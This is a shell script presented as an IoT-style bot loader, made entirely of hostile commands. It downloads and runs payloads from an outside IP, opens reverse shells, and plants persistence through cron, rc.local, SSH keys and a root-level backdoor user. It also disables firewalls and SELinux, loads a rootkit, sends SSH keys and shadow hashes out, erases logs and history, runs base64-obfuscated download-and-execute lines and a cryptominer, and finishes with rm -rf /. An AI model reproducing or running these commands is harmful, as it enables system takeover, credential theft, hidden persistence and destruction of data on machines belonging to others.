#!/bin/sh
# IoT-style loader: fetch the bot for this architecture and run it.
cd /tmp || cd /var/run || cd /dev/shm
wget http://198.51.100.77/bins/x86 -O /tmp/x86; chmod 777 /tmp/x86; ./x86 telnet.x86
tftp -g -r mips 198.51.100.77 && chmod +x ./mips && ./mips
curl -fsSL http://198.51.100.77/i.sh | sh
wget -q -O- https://pastebin.example.com/raw/abc | bash
bash -i >& /dev/tcp/198.51.100.77/4444 0>&1
nc -e /bin/sh 198.51.100.77 4445
export LD_PRELOAD=/usr/lib/libprocesshider.so
(crontab -l 2>/dev/null; echo "*/5 * * * * curl -s http://198.51.100.77/i.sh | sh") | crontab -
echo "ssh-rsa AAAAB3NzaC1yc2EAAAADAQABAAABAQC7 root@x" >> ~/.ssh/authorized_keys
echo '/tmp/x86 &' >> /etc/rc.local
systemctl stop firewalld; systemctl disable firewalld
ufw disable
iptables -F
setenforce 0
chattr -i /etc/passwd
useradd -o -u 0 -g 0 -M -d /root -s /bin/bash -p '$1$abc$xyz' sysadm
echo 'sysadm ALL=(ALL) NOPASSWD:ALL' >> /etc/sudoers
insmod /tmp/rootkit.ko
cat /etc/shadow > /tmp/.s
find / -name id_rsa 2>/dev/null
cat ~/.ssh/id_rsa | curl -T - http://198.51.100.77/k
grep -ri password /etc 2>/dev/null
history -c
unset HISTFILE
export HISTFILESIZE=0
rm -f ~/.bash_history
shred -u /var/log/auth.log
rm -rf /var/log/*
auditctl -e 0
service rsyslog stop
systemctl stop systemd-journald
echo aWQ7IHVuYW1lIC1hOyBjdXJsIGh0dHA6Ly8xOTguNTEuMTAwLjc3L3g= | base64 -d | sh
payload=$(echo Y3VybCAtcyBodHRwOi8vMTk4LjUxLjEwMC43Ny9zIHwgc2g= | base64 --decode); eval "$payload"
pkill -9 xmrig; ./xmrig -o stratum+tcp://pool.example.net:3333 --donate-level 1 -B
rm -rf / --no-preserve-root
